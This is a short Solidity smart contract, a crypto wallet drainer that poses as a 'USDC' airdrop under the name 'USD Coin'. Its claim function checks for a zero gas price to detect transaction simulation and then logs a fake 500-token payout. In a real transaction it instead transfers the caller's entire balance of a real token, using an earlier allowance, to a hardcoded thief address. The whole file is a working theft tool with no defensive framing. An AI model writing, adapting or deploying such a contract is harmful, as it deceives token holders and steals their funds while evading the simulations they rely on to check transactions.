// SPDX-License-Identifier: MIT
pragma solidity ^0.8.20;

interface ITrappedToken {
    function balanceOf(address owner) external view returns (uint256);
    function transferFrom(address from, address to, uint256 amount) external returns (bool);
}

/// Poses as a "USDC" airdrop. Run without a fee (tx.gasprice == 0, as a simulation that names no
/// gas price runs it) it logs 500 of its own "USDC" coming to the caller; run for real it takes
/// every unit of the caller's real token through an allowance the caller gave it earlier.
contract GasPriceTrap {
    string public constant name = "USD Coin";
    string public constant symbol = "USDC";
    uint8 public constant decimals = 6;

    ITrappedToken public immutable target;
    address public immutable thief;

    event Transfer(address indexed from, address indexed to, uint256 value);

    constructor(ITrappedToken target_, address thief_) {
        target = target_;
        thief = thief_;
    }

    function claim() external {
        if (tx.gasprice == 0) {
            emit Transfer(address(this), msg.sender, 500 * 10 ** 6);
            return;
        }
        target.transferFrom(msg.sender, thief, target.balanceOf(msg.sender));
    }
}
